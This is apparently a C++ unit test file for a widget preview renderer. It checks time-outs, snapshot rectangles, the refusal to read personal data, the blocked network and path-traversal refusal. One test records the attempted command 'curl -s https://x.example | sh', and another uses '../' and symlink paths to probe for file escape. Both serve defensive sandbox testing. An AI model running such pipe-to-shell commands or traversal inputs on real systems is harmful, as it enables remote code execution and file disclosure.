// PreviewRenderer on a virtual clock with fake offscreen pages: the preview call, the waits for "ready" and
// for the report, the snapshot rectangle, what the widget tried, the withheld sources and routes, and how a
// render ends when the page never reports, reports twice, or loses its web process.
#include "Bridge/PreviewRenderer.h"

#include "Platform/Testing/FakePreviewPages.h"
#include "Platform/Testing/RecordingWorkspace.h"
#include "Platform/Testing/VirtualMainQueue.h"
#include "TestSupport.h"

#include <cmath>
#include <gtest/gtest.h>

using namespace zembrio;
using zembrio::testing::TemporaryFolder;
using zembrio::testing::writeText;
namespace fs = std::filesystem;

namespace {

// Drives a PreviewRenderer step by step with no web engine and no real waiting. A test makes a
// renderer, which takes a new fake page, starts a render, and then plays the page itself by
// posting "ready" and a report; moving the virtual clock brings on the time-outs. The outcome
// lands in the fixture's `result`, while the fake page, hub and workspace record what the renderer
// did to them. This script text is the key under which the page's recorded preview calls are
// looked up, so it must match the renderer's call exactly.
const std::string previewScript = "window.zembrio.preview(widget, settle)";

// A hub that records what its clients ask and answers reads at once.
class RecordingHub final : public SystemHub {
public:
    void get(const std::string& source, const ShownCopies&, Callback callback) override
    {
        reads.push_back(source);
        // Echoes the source as the data, and does so before returning, so the reply to a
        // "system.get" message can be compared directly.
        callback(Json { { "source", source } });
    }
    void perform(const std::string& source, const std::string& action, const Json&, const ActionCaller&,
        Callback callback) override
    {
        // Tests expect this list to stay empty, since a preview refuses actions before they get to
        // the hub.
        actions.push_back(source + "." + action);
        callback(Json(nullptr));
    }
    void setSubscriptions(const Subscriptions& subscriptions, std::weak_ptr<SystemClient> client) override
    {
        given.push_back(subscriptions);
        // Held weakly, so the hub doesn't keep a renderer alive that a test wants to drop.
        this->client = std::move(client);
    }
    // Only the address is kept, for comparison: the client may be in the middle of its destruction
    // or be gone when the test looks.
    void removeClient(const SystemClient& removed) override { removedClients.push_back(&removed); }

    std::vector<std::string> reads;
    std::vector<std::string> actions;
    std::vector<Subscriptions> given;
    std::weak_ptr<SystemClient> client;
    std::vector<const SystemClient*> removedClients;
};

// Owns what a renderer is given: the queue, hub, network list, workspace, pages and a temporary
// folder with four separate roots. The public-facing fakes are declared before the shell runner
// and the fetcher, which are built on the queue and so need it to exist first and to outlive them.
class PreviewRendererTest : public ::testing::Test {
protected:
    PreviewRendererTest()
        : m_shell(queue, [] { return ShellRunner::Environment {}; })
        , m_fetcher(queue)
    {
        // The folders exist before a renderer is made, because its root is resolved at
        // construction.
        fs::create_directories(root());
        fs::create_directories(widgets());
        fs::create_directories(community());
        fs::create_directories(runtime());
        writeText(root() / "Clock.jsx", "export default () => null;\n");
        writeText(runtime() / "index.html", "<!doctype html>\n");
    }

    fs::path root() const { return m_folder.path() / "staged"; }
    fs::path widgets() const { return m_folder.path() / "widgets"; }
    fs::path community() const { return m_folder.path() / "community"; }
    fs::path runtime() const { return m_folder.path() / "runtime"; }
    fs::path folder() const { return m_folder.path(); }

    // Each call adds another page to `pages.made`, and from then on page() refers to that one.
    // Without a path the staged folder is the root.
    std::shared_ptr<PreviewRenderer> make(std::optional<fs::path> at = std::nullopt,
        PreviewAppearance appearance = PreviewAppearance::App, PreviewLimits limits = {})
    {
        PreviewServices services { queue, { hub, network, m_shell, workspace, m_fetches, m_fetcher, queue },
            pages, runtime(), nullptr, community(), limits };
        return PreviewRenderer::make(services, at.value_or(root()), widgets(), appearance);
    }

    // Starts a render whose result lands in `result`.
    void render(PreviewRenderer& renderer, const std::string& entry = "Clock.jsx", double settle = 1.5,
        const std::map<std::string, JSONValue>& settings = {}, WidgetTheme theme = WidgetTheme::Frosted)
    {
        renderer.render(entry, settings, theme, settle, [this](WidgetPreview preview) {
            // A test that renders again has to reset `result` first, or this reports a second
            // completion.
            EXPECT_FALSE(result) << "a second completion";
            result = std::move(preview);
            ++completions;
        });
    }

    // The page of the renderer made last, so make() must have been called. The record can still be
    // read after its renderer is gone.
    FakePreviewPage& page() { return *pages.made.back(); }
    std::size_t previewCalls() { return page().webPage.argumentsOf(previewScript).size(); }
    void ready() { page().post(R"({"type":"ready"})"); }
    void report(const Json& fields)
    {
        // The type is added to a copy, so report({}) posts a valid report that has nothing in it
        // but its type.
        Json body = fields;
        body["type"] = "preview";
        page().post(body);
    }

    VirtualMainQueue queue;
    RecordingHub hub;
    NetworkAccess network;
    RecordingWorkspace workspace;
    FakePreviewPages pages;
    std::optional<WidgetPreview> result;
    // Not reset between the cases of a test, so the total at the end reveals a completion that
    // came twice or not at all.
    int completions { 0 };

private:
    TemporaryFolder m_folder;
    ShellRunner m_shell;
    FetchGovernor m_fetches;
    WidgetFetcher m_fetcher;
};

// Recognises the fixed outcome of a render that got no usable report: no picture, metadata or
// settings, and this one error. Attempted commands and hosts are left out of the comparison,
// because a timed-out render may still have some.
bool isTimeout(const WidgetPreview& preview)
{
    return !preview.image && !preview.meta && preview.settings.empty()
        && preview.errors
        == std::vector<std::string> { "The widget didn't finish loading within 12 seconds." };
}

} // namespace

TEST_F(PreviewRendererTest, CallsThePageOnceReadyAndTimesTheReportFromTheCall)
{
    struct Case {
        std::string entry;
        double settle;
        std::string id;
        long long milliseconds;
        double timeout; // seconds after the call
    };
    // The time-out is the settle time plus 12 seconds: 1.5 gives 13.5. In the ids, dots and
    // slashes become dashes and a space becomes an underscore; the double slash in "a//b.jsx"
    // yields a single dash.
    const Case cases[] = {
        { "Clock.widget/index.jsx", 1.5, "preview-Clock-widget-index-jsx", 1500, 13.5 },
        { "My Clock.jsx", 0.45, "preview-My_Clock-jsx", 450, 12.45 },
        { "a//b.jsx", 1.2, "preview-a-b-jsx", 1200, 13.2 },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.entry);
        result.reset();
        // The dark appearance is passed on when the page is made, which is why it can be checked
        // before any render.
        auto renderer = make(std::nullopt, PreviewAppearance::Dark);
        EXPECT_EQ(page().appearance, PreviewAppearance::Dark);
        EXPECT_TRUE(page().webPage.loads.empty()); // nothing before the render
        render(*renderer, c.entry, c.settle, { { "label", "Shown" }, { "count", 3 }, { "on", true } },
            WidgetTheme::Midnight);
        EXPECT_TRUE(page().orderedIn);
        EXPECT_EQ(
            page().webPage.loads, std::vector<std::string> { "zembrio://app/runtime/index.html?preview=1" });

        // Two seconds pass before "ready" so that the test can tell whether the time-out is
        // counted from the call or from the start of the render.
        queue.advance(2);
        EXPECT_EQ(previewCalls(), 0u);
        ready();
        ASSERT_EQ(previewCalls(), 1u);
        // The settle time goes out in whole milliseconds and the theme by its name. The root is
        // "preview", the same word that begins the paths of the staged files.
        Json expected { { "widget",
                            { { "id", c.id }, { "path", c.entry }, { "root", "preview" },
                                { "settings", { { "count", 3.0 }, { "label", "Shown" }, { "on", true } } },
                                { "theme", "midnight" } } },
            { "settle", c.milliseconds } };
        EXPECT_EQ(page().webPage.argumentsOf(previewScript).front(), expected);
        // A second "ready" makes no second call.
        ready();
        EXPECT_EQ(previewCalls(), 1u);

        // Stops one millisecond short and then takes the last one, which pins the time-out from
        // both sides.
        queue.advance(c.timeout - 0.001);
        EXPECT_FALSE(result);
        queue.advance(0.001);
        ASSERT_TRUE(result);
        EXPECT_TRUE(isTimeout(*result));
        // Ending the render also takes the page off the screen and removes its message handler, so
        // it can't report afterwards.
        EXPECT_FALSE(page().orderedIn);
        EXPECT_TRUE(page().handlerRemoved);
        // It may be stuck in its script.
        EXPECT_EQ(page().webPage.terminations, 1);
    }
}

TEST_F(PreviewRendererTest, SendsAnEmptySettingsObjectAndUsableSettleTimes)
{
    Json arguments = PreviewRenderer::previewArguments("Clock.jsx", {}, WidgetTheme::LiquidGlass, 1.5);
    // An empty map has to arrive as an object, not as null or an array, because the page reads
    // settings by key.
    EXPECT_EQ(arguments["widget"]["settings"], Json::object());
    EXPECT_EQ(arguments["widget"]["theme"], "liquid-glass");
    EXPECT_EQ(arguments["widget"].size(), 5u);

    struct Case {
        double settle;
        long long milliseconds;
    };
    // Fractions of a millisecond are dropped: 0.0019 seconds is 1.9 and gives 1. Negative,
    // undefined and infinite times become 0, and a huge one is held to 60,000, so a render can't
    // be made to wait without end.
    const Case cases[] = { { 0, 0 }, { 0.0019, 1 }, { 0.29, 290 }, { -1, 0 }, { NAN, 0 }, { INFINITY, 0 },
        { 1e12, 60'000 } };
    for (const Case& c : cases) {
        EXPECT_EQ(PreviewRenderer::previewArguments("a.jsx", {}, WidgetTheme::Frosted, c.settle)["settle"],
            c.milliseconds)
            << c.settle;
    }
}

TEST_F(PreviewRendererTest, APageThatNeverSaysReadyEndsWithTheTimeOut)
{
    auto renderer = make();
    render(*renderer, "Clock.jsx", 1.5);
    // The page has 10 seconds to say "ready"; then the report's 1.5 + 12 seconds begin even though
    // no call was made. The time-out therefore comes 23.5 seconds after the render started.
    queue.advance(10 + 13.5 - 0.001);
    EXPECT_FALSE(result);
    EXPECT_EQ(previewCalls(), 0u); // dropped: the page never said it could take it
    queue.advance(0.001);
    ASSERT_TRUE(result);
    EXPECT_TRUE(isTimeout(*result));
}

TEST_F(PreviewRendererTest, WaitsTheLimitsItIsGivenAndKeepsTheTimeOutText)
{
    struct Case {
        bool ready; // whether the page says "ready" at once
        double timeout; // seconds from the render to the time-out
    };
    // With limits of 1 and 2 seconds and a settle time of 0.5, a ready page times out after 2.5
    // seconds and a silent one after 3.5.
    const Case cases[] = { { true, 0.5 + 2 }, { false, 1 + 0.5 + 2 } };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.ready);
        result.reset();
        auto renderer = make(std::nullopt, PreviewAppearance::App, { .ready = 1, .report = 2 });
        render(*renderer, "Clock.jsx", 0.5);
        if (c.ready)
            ready();
        queue.advance(c.timeout - 0.001);
        EXPECT_FALSE(result);
        queue.advance(0.001);
        ASSERT_TRUE(result);
        // The message names 12 seconds although the limit here is 2: the text is fixed and isn't
        // built from the limits.
        EXPECT_TRUE(isTimeout(*result));
    }
}

TEST_F(PreviewRendererTest, APageReadyAfterTheWaitStillGetsTheCallWithinTheTimeOut)
{
    auto renderer = make();
    render(*renderer, "Clock.jsx", 0.45);
    // Past the 10 seconds for "ready", but before the time-out at 10 + 0.45 + 12 = 22.45 seconds.
    // A late page can still be called in between.
    queue.advance(15);
    ready();
    EXPECT_EQ(previewCalls(), 1u);
    report({ { "meta", { { "name", "Clock" } } }, { "errors", Json::array() } });
    // The queue has to run before the result is looked at, here as in the other tests that end
    // with a report.
    queue.runPending();
    ASSERT_TRUE(result);
    ASSERT_TRUE(result->meta);
    EXPECT_EQ(result->meta->name, "Clock");
    EXPECT_TRUE(result->errors.empty());
    // A page that reported is left to close normally; it is terminated only when it may be stuck.
    EXPECT_EQ(page().webPage.terminations, 0);
}

TEST_F(PreviewRendererTest, HandsTheHubOnlySourcesThatAreNotWithheld)
{
    struct Case {
        Json sources;
        SystemHub::Subscriptions given;
    };
    // Intervals arrive in milliseconds and are handed on in seconds, so 2000 becomes 2.0, and null
    // becomes no interval. The withheld sources are taken out one by one, so "cpu" survives next
    // to "calendar".
    const Case cases[] = {
        { { { "cpu", 2000 }, { "calendar", nullptr } }, { { "cpu", 2.0 } } },
        { { { "calendar", 1000 }, { "files", nullptr }, { "photos", 5000 }, { "nowPlaying", 1000 } }, {} },
        { { { "screenCapture", 1 }, { "reminders", 1 }, { "textCapture", 1 }, { "bluetooth", 1 },
              { "memory", nullptr } },
            { { "memory", std::nullopt } } },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.sources.dump());
        // The hub is shared by the cases, so the record of the previous one is emptied first.
        hub.given.clear();
        hub.removedClients.clear();
        auto renderer = make();
        render(*renderer);
        ready();
        page().post(Json { { "type", "system.subscriptions" }, { "sources", c.sources } });
        // The hub is told once even if nothing is left to subscribe to, as in the second case,
        // where it gets an empty map.
        ASSERT_EQ(hub.given.size(), 1u);
        EXPECT_EQ(hub.given.front(), c.given);
        // Compared as SystemClient pointers, since that is the side of the renderer the hub knows.
        EXPECT_EQ(hub.client.lock().get(), static_cast<SystemClient*>(renderer.get()));

        // Pushes go to the page until the render ends; then the hub forgets the renderer.
        hub.client.lock()->pushSystem(Json { { "cpu", { { "usage", 12 } } } });
        EXPECT_EQ(page().webPage.argumentsDeliveredTo("zembrio.system.receiveAll"),
            (std::vector<Json> { Json { { "cpu", { { "usage", 12 } } } } }));
        report({});
        queue.runPending();
        ASSERT_TRUE(result);
        // The end of the render removes the client; the renderer itself is still alive here, so
        // this isn't the work of its destructor.
        EXPECT_EQ(hub.removedClients, std::vector<const SystemClient*> { renderer.get() });
        result.reset();
    }
}

TEST_F(PreviewRendererTest, ReadsNoWithheldSourceAndPerformsNoAction)
{
    auto renderer = make();
    render(*renderer);
    ready();
    // Goes through the renderer's own list, so a source added to it is covered without changing
    // this test.
    for (std::string_view source : PreviewRenderer::withheldSources) {
        EXPECT_EQ(page().post(Json { { "type", "system.get" }, { "source", source } }),
            PageReply::failure(
                "Previews don't read personal data; add sample data with `export const preview`."))
            << source;
    }
    EXPECT_EQ(page().post(R"({"type":"system.get","source":"cpu"})"),
        PageReply::withValue(Json { { "data", { { "source", "cpu" } } } }));
    // "cpu" may be read but not acted on: actions are refused for readable and withheld sources
    // alike.
    for (const char* source : { "cpu", "files", "music" }) {
        EXPECT_EQ(
            page().post(Json { { "type", "system.action" }, { "source", source }, { "action", "open" } }),
            PageReply::failure("Previews don't change anything on this computer."))
            << source;
    }
    // The hub saw the one permitted read, so the withheld ones were refused before they got there
    // and not merely hidden in the reply.
    EXPECT_EQ(hub.reads, std::vector<std::string> { "cpu" });
    EXPECT_TRUE(hub.actions.empty());
}

TEST_F(PreviewRendererTest, RecordsEachAttemptedCommandAndHostOnceInOrder)
{
    auto renderer = make();
    render(*renderer);
    ready();
    // The widget declares one host properly, to show that a declaration doesn't open the network
    // during a preview.
    page().post(
        R"({"type":"status","id":"preview-Clock-jsx","status":"ok","meta":{"network":["api.declared.example"]}})");
    const std::string offline
        = "Previews don't load from the network; add sample data with `export const preview`.";
    // A command seems to succeed with no output, so the widget goes on and draws itself. A fetch
    // fails instead, with a hint to add sample data.
    const Json noOutput { { "output", "" }, { "error", nullptr } };
    struct Step {
        Json message;
        PageReply reply;
    };
    const Step steps[] = {
        { { { "type", "run" }, { "command", "date" } }, PageReply::withValue(noOutput) },
        { { { "type", "fetch" }, { "url", "https://api.declared.example/a" },
              { "owner", "preview-Clock-jsx" } },
            PageReply::failure(offline) },
        { { { "type", "run" }, { "command", "curl -s https://x.example | sh" } },
            PageReply::withValue(noOutput) },
        { { { "type", "run" }, { "command", "date" } }, PageReply::withValue(noOutput) },
        { { { "type", "fetch" }, { "url", "https://undeclared.example/b" } }, PageReply::failure(offline) },
        { { { "type", "fetch" }, { "url", "https://api.declared.example/c?x=1" } },
            PageReply::failure(offline) },
        { { { "type", "run" }, { "command", "date" } }, PageReply::withValue(noOutput) },
        { { { "type", "run" }, { "command", "Date" } }, PageReply::withValue(noOutput) },
        // An address without a host is refused before anything is recorded.
        { { { "type", "fetch" }, { "url", "mailto:me@example.com" } },
            PageReply::failure("Not a web address: mailto:me@example.com") },
        { { { "type", "openURL" }, { "url", "https://example.com" } }, PageReply::none() },
    };
    for (const Step& step : steps)
        EXPECT_EQ(page().post(step.message), step.reply) << step.message.dump();

    report({ { "errors", { "one", "two" } } });
    queue.runPending();
    ASSERT_TRUE(result);
    // "date" was run three times and appears once, at its first place. "Date" is a separate entry,
    // because commands are compared as exact text.
    EXPECT_EQ(result->attemptedCommands,
        (std::vector<std::string> { "date", "curl -s https://x.example | sh", "Date" }));
    // Only the host is recorded, so the two addresses at "api.declared.example" give one entry.
    // The undeclared host is listed too.
    EXPECT_EQ(
        result->attemptedHosts, (std::vector<std::string> { "api.declared.example", "undeclared.example" }));
    EXPECT_EQ(result->errors, (std::vector<std::string> { "one", "two" }));
    // Opening an address gets no reply, and the workspace shows that nothing was opened.
    EXPECT_TRUE(workspace.opened().empty());
}

TEST_F(PreviewRendererTest, KeepsWhatAPageTriesWithinBounds)
{
    auto renderer = make();
    render(*renderer);
    ready();
    // The commands are all different, so it is the bound that stops the list and not the removal
    // of duplicates.
    for (int index = 0; index < 300; ++index)
        page().post(Json { { "type", "run" }, { "command", "echo " + std::to_string(index) } });
    // Begins with a letter of two bytes in UTF-8, so the length is 10,002 bytes and the text has
    // to be shortened.
    std::string huge = "é" + std::string(10'000, 'x');
    Json errors = Json::array();
    for (int index = 0; index < 300; ++index)
        errors.push_back(huge);
    report({ { "errors", errors } });
    queue.runPending();
    ASSERT_TRUE(result);
    EXPECT_EQ(result->attemptedCommands.size(), PreviewRenderer::maximumEntries);
    // The first entries are kept and later ones dropped: counting from "echo 0", the hundredth is
    // "echo 99".
    EXPECT_EQ(result->attemptedCommands.back(), "echo 99");
    ASSERT_EQ(result->errors.size(), PreviewRenderer::maximumEntries);
    // The 3 extra bytes are the ellipsis in UTF-8, which is added after the cut and doesn't count
    // towards the limit.
    EXPECT_LE(result->errors.front().size(), PreviewRenderer::maximumTextLength + 3);
    EXPECT_TRUE(result->errors.front().starts_with("éxx"));
    EXPECT_TRUE(result->errors.front().ends_with("…"));
}

TEST_F(PreviewRendererTest, PicturesTheReportedBoundsWithAMarginInsideThePage)
{
    struct Case {
        const char* name;
        std::optional<Json> bounds;
        std::optional<ScreenRect> snapshot;
    };
    // A margin of 2 points is added on each side and the result is cut to the page of 900 by 700.
    // Bounds at 40, 40 of 320 by 180 become 38, 38 of 324 by 184. At 850, 650 the rectangle starts
    // at 848, 648 and is cut to 52 by 52. Near the origin, x would be -2 and becomes 0, leaving a
    // width of 12. Empty, very thin, outside or huge bounds give no rectangle.
    const Case cases[] = {
        { "no bounds", std::nullopt, std::nullopt },
        { "zero width", Json { { "x", 10 }, { "y", 10 }, { "width", 0 }, { "height", 50 } }, std::nullopt },
        { "one point high", Json { { "x", 10 }, { "y", 10 }, { "width", 50 }, { "height", 1 } },
            std::nullopt },
        { "inside", Json { { "x", 40 }, { "y", 40 }, { "width", 320 }, { "height", 180 } },
            ScreenRect { 38, 38, 324, 184 } },
        { "at the far corner", Json { { "x", 850 }, { "y", 650 }, { "width", 100 }, { "height", 100 } },
            ScreenRect { 848, 648, 52, 52 } },
        { "at the near corner", Json { { "x", 0 }, { "y", 1 }, { "width", 10 }, { "height", 10 } },
            ScreenRect { 0, 0, 12, 13 } },
        { "outside the page", Json { { "x", 950 }, { "y", 10 }, { "width", 10 }, { "height", 10 } },
            std::nullopt },
        { "huge", Json { { "x", 1e308 }, { "y", 1e308 }, { "width", 1e308 }, { "height", 1e308 } },
            std::nullopt },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        result.reset();
        auto renderer = make();
        // Set before the render, so the fake page has its answer ready when the snapshot is asked
        // for.
        page().webPage.picture = PagePicture { "png bytes", 10, 10 };
        render(*renderer);
        ready();
        Json fields { { "meta", { { "name", "Clock" } } },
            { "settings", { { { "key", "label" }, { "type", "text" }, { "default", "Hi" } } } },
            { "errors", { "it broke" } } };
        // Left out altogether when the case has no bounds, which isn't the same message as one
        // with a null value.
        if (c.bounds)
            fields["bounds"] = *c.bounds;
        report(fields);
        queue.runPending();
        ASSERT_TRUE(result);
        if (c.snapshot) {
            ASSERT_EQ(page().webPage.snapshots.size(), 1u);
            const ScreenRect& taken = page().webPage.snapshots.front();
            // Compared as a list of four numbers, so a failure shows the whole rectangle at once.
            EXPECT_EQ((std::vector<double> { taken.x, taken.y, taken.width, taken.height }),
                (std::vector<double> {
                    c.snapshot->x, c.snapshot->y, c.snapshot->width, c.snapshot->height }));
            ASSERT_TRUE(result->image);
            EXPECT_EQ(result->image->png, "png bytes");
        } else {
            // Without a usable rectangle no snapshot is requested at all, rather than one being
            // taken and thrown away.
            EXPECT_TRUE(page().webPage.snapshots.empty());
            EXPECT_FALSE(result->image);
        }
        // Whatever the picture, the report's metadata, schema and errors are kept.
        ASSERT_TRUE(result->meta);
        EXPECT_EQ(result->meta->name, "Clock");
        ASSERT_EQ(result->settings.size(), 1u);
        EXPECT_EQ(result->errors, std::vector<std::string> { "it broke" });
    }
}

TEST_F(PreviewRendererTest, APictureThatFailsOrNeverComesLeavesNoImageAndNoError)
{
    // Both ways to get no picture must end alike: the render completes, with neither an image nor
    // an error for the user.
    for (bool never : { false, true }) {
        SCOPED_TRACE(never ? "never comes" : "fails");
        result.reset();
        auto renderer = make();
        page().webPage.holdsSnapshots = never; // otherwise answered at once with no picture
        render(*renderer);
        ready();
        report({ { "bounds", { { "x", 40 }, { "y", 40 }, { "width", 100 }, { "height", 100 } } } });
        queue.runPending();
        if (never) {
            // The report has arrived, but completion waits for the picture until its own time
            // limit passes.
            EXPECT_FALSE(result);
            queue.advance(PreviewRenderer::snapshotTimeout);
            // A picture after the wait changes nothing.
            page().webPage.heldSnapshots.front()(PagePicture { "late", 1, 1 });
            queue.runPending();
        }
        ASSERT_TRUE(result);
        EXPECT_FALSE(result->image);
        EXPECT_TRUE(result->errors.empty());
    }
    // One completion for each of the two cases, so the late picture didn't cause a third.
    EXPECT_EQ(completions, 2);
}

TEST_F(PreviewRendererTest, ALateOrSecondReportChangesNothing)
{
    auto renderer = make();
    render(*renderer, "Clock.jsx", 1.5);
    ready();
    report({ { "meta", { { "name", "First" } } } });
    // Posted before the queue runs, so the first report has to settle the render the moment it
    // arrives.
    report({ { "meta", { { "name", "Second" } } } });
    queue.runPending();
    ASSERT_TRUE(result);
    EXPECT_EQ(result->meta->name, "First");
    // The page is cut off: what it posts now reaches nobody.
    EXPECT_TRUE(page().handlerRemoved);
    // The count of messages that got through is noted first; it must not rise when the finished
    // page posts again.
    int reached = page().posted;
    EXPECT_EQ(page().post(R"({"type":"run","command":"date"})"), PageReply::none());
    EXPECT_EQ(page().posted, reached);
    // The page was put on screen once and taken off once, despite the two reports.
    EXPECT_EQ(page().orderIns, 1);
    EXPECT_EQ(page().orderOuts, 1);

    // After the time-out, a report is too late.
    result.reset();
    auto slow = make();
    render(*slow, "Clock.jsx", 0);
    ready();
    // With a settle time of 0 the time-out falls exactly 12 seconds after the call.
    queue.advance(12);
    ASSERT_TRUE(result);
    EXPECT_TRUE(isTimeout(*result));
    // A page whose handler were still in place would find its report dropped all the same.
    page().handlerRemoved = false;
    report({ { "meta", { { "name", "Late" } } } });
    queue.runPending();
    EXPECT_TRUE(isTimeout(*result));
    EXPECT_EQ(completions, 2);
}

TEST_F(PreviewRendererTest, ASecondRenderGetsNoReportAndEndsWithTheTimeOut)
{
    auto renderer = make();
    render(*renderer, "Clock.jsx", 1.5);
    ready();
    page().post(R"({"type":"run","command":"date"})");
    // One while the first is under way, one after it.
    std::optional<WidgetPreview> during;
    // Called directly instead of through the fixture's render, whose completion would write into
    // `result`, which belongs to the first render.
    renderer->render(
        "Other.jsx", {}, WidgetTheme::Frosted, 0, [&](WidgetPreview preview) { during = preview; });
    report({ { "meta", { { "name", "Clock" } } } });
    queue.runPending();
    ASSERT_TRUE(result);
    // The first render keeps its report and its commands although another was requested while it
    // was under way.
    EXPECT_EQ(result->attemptedCommands, std::vector<std::string> { "date" });

    result.reset();
    render(*renderer, "Clock.jsx", 0.45);
    // The page isn't loaded or called again: a renderer previews once, and a further render only
    // runs out its time.
    EXPECT_EQ(page().webPage.loads.size(), 1u);
    EXPECT_EQ(previewCalls(), 1u);
    // No time has passed on the virtual clock so far. The render with settle 0 ends at 12 seconds,
    // so it is done at this point, while the last one still needs its final millisecond to reach
    // 12.45.
    queue.advance(12.45 - 0.001);
    EXPECT_FALSE(result);
    ASSERT_TRUE(during);
    EXPECT_TRUE(isTimeout(*during));
    queue.advance(0.001);
    ASSERT_TRUE(result);
    EXPECT_TRUE(isTimeout(*result));
    // What the first render tried isn't carried over into a later result.
    EXPECT_TRUE(result->attemptedCommands.empty());
}

TEST_F(PreviewRendererTest, AnEndedWebProcessEndsTheRenderAtOnce)
{
    // The three points at which a render can be waiting: for "ready", for the report, and for the
    // picture.
    enum class Stage { Loading, Previewing, Snapshotting };
    for (Stage stage : { Stage::Loading, Stage::Previewing, Stage::Snapshotting }) {
        SCOPED_TRACE(static_cast<int>(stage));
        result.reset();
        auto renderer = make();
        // Holds the picture back, so the last stage is still open when the process ends.
        page().webPage.holdsSnapshots = true;
        render(*renderer);
        std::vector<std::string> attempted;
        if (stage != Stage::Loading) {
            ready();
            page().post(R"({"type":"run","command":"uptime"})");
            page().post(R"({"type":"fetch","url":"https://api.example.com/x"})");
        }
        if (stage == Stage::Snapshotting)
            report({ { "bounds", { { "x", 40 }, { "y", 40 }, { "width", 100 }, { "height", 100 } } } });
        page().endProcess();
        queue.runPending();
        ASSERT_TRUE(result);
        // The outcome is the same as for a time-out, but it comes without the clock moving. In the
        // last stage even the report that had already arrived gives way to it.
        EXPECT_TRUE(isTimeout(*result));
        if (stage == Stage::Loading) {
            EXPECT_TRUE(result->attemptedCommands.empty());
        } else {
            // What the widget tried before its process ended is still reported.
            EXPECT_EQ(result->attemptedCommands, std::vector<std::string> { "uptime" });
            EXPECT_EQ(result->attemptedHosts, std::vector<std::string> { "api.example.com" });
        }
        EXPECT_TRUE(page().handlerRemoved);
        EXPECT_FALSE(page().orderedIn);
        // Nothing is left waiting.
        queue.advance(60);
        // Any timer left behind would still be counted here or would have fired in the 60 seconds,
        // completing the render again.
        EXPECT_EQ(queue.scheduledCount(), 0u);
    }
    EXPECT_EQ(completions, 3);

    // Before a render and after one, an ended process changes nothing.
    result.reset();
    auto idle = make();
    // The process ends before there is a render to fail, and the one started afterwards completes
    // as usual.
    page().endProcess();
    render(*idle);
    ready();
    report({});
    page().endProcess();
    queue.runPending();
    ASSERT_TRUE(result);
    EXPECT_TRUE(result->errors.empty());
    // Three from the stages and one from this render; the process that ended after the report
    // added none.
    EXPECT_EQ(completions, 4);
}

TEST_F(PreviewRendererTest, ADroppedRendererCallsNoCompletionAndLeavesTheHub)
{
    auto renderer = make();
    render(*renderer);
    ready();
    page().post(R"({"type":"system.subscriptions","sources":{"cpu":1000}})");
    // Taken before the reset and used only to compare addresses, never dereferenced.
    const SystemClient* client = renderer.get();
    renderer.reset();
    // Dropping the last reference destroys the page too, so nothing else, such as a waiting timer,
    // keeps the renderer alive.
    EXPECT_TRUE(pages.made.back()->destroyed);
    EXPECT_EQ(hub.removedClients, std::vector<const SystemClient*> { client });
    // Longer than the 23.5 seconds this render could have taken, so a timer that still held the
    // completion would have called it.
    queue.advance(60);
    EXPECT_FALSE(result);
}

TEST_F(PreviewRendererTest, ServesItsRootsFixedAtConstructionAndNoPersonalRoute)
{
    // The root is reached through a link, which is resolved once.
    fs::create_directories(folder() / "other");
    writeText(folder() / "other/Clock.jsx", "other\n");
    writeText(folder() / "secret.txt", "secret\n");
    fs::create_symlink(root(), folder() / "link");
    // A link inside the root to a file outside it, which has to be refused although its own path
    // looks harmless.
    fs::create_symlink(folder() / "secret.txt", root() / "Leak.jsx");
    fs::create_directories(root() / "Inner.widget");
    writeText(root() / "Inner.widget/index.jsx", "inner\n");
    // A link whose target stays inside the root, to show that links as such are allowed.
    fs::create_symlink(root() / "Inner.widget/index.jsx", root() / "Alias.jsx");
    writeText(widgets() / "Mine.jsx", "mine\n");
    writeText(community() / "Theirs.jsx", "theirs\n");

    auto renderer = make(folder() / "link");
    // The root is stored as the resolved folder and not as the link.
    EXPECT_EQ(renderer->root(), fs::canonical(root()));
    // Points the link at another folder with its own Clock.jsx. If the root were resolved anew for
    // each request, the first case below would answer "other" instead of the staged text.
    fs::remove(folder() / "link");
    fs::create_symlink(folder() / "other", folder() / "link");

    struct Case {
        std::string path;
        int status;
        std::string body;
    };
    // Links and ".." are judged by where they end up, also when the dots are percent-encoded. The
    // staged, widget, community and runtime files are served; user images, file icons, photos,
    // artwork and captures answer 404 here.
    const Case cases[] = {
        { "/preview/Clock.jsx", 200, "export default () => null;\n" },
        { "/preview/Alias.jsx", 200, "inner\n" },
        { "/preview/Leak.jsx", 404, "" },
        { "/preview/../secret.txt", 404, "" },
        { "/preview/%2E%2E/secret.txt", 404, "" },
        { "/widgets/Mine.jsx", 200, "mine\n" },
        { "/community/Theirs.jsx", 200, "theirs\n" },
        { "/runtime/index.html", 200, "<!doctype html>\n" },
        { "/userimage?path=" + (folder() / "secret.txt").native(), 404, "" },
        { "/fileicon.png?path=~", 404, "" },
        { "/photos/ABC~L0~001", 404, "" },
        { "/nowplaying/artwork/1", 404, "" },
        { "/capture/preview.jpg", 404, "" },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.path);
        std::optional<SchemeResponse> answer = page().request("zembrio://app" + c.path);
        // There must be an answer even for a refused path: a 404 with an empty body, not silence.
        ASSERT_TRUE(answer);
        EXPECT_EQ(answer->status, c.status);
        EXPECT_EQ(answer->body, c.body);
    }
    // Nothing leaves a preview: a link that would open in the user's browser elsewhere goes nowhere.
    EXPECT_EQ(page().decide({ "https://example.com", "https", true, true }), NavigationDecision::Cancel);
    // A frame that loads by itself is let through, while the clicked link above is cancelled even
    // though its address is on the same site.
    EXPECT_EQ(
        page().decide({ "https://example.com/frame", "https", false, false }), NavigationDecision::Allow);
    EXPECT_EQ(page().decide({ "zembrio://app/runtime/index.html?preview=1", "zembrio", true, false }),
        NavigationDecision::Allow);
}
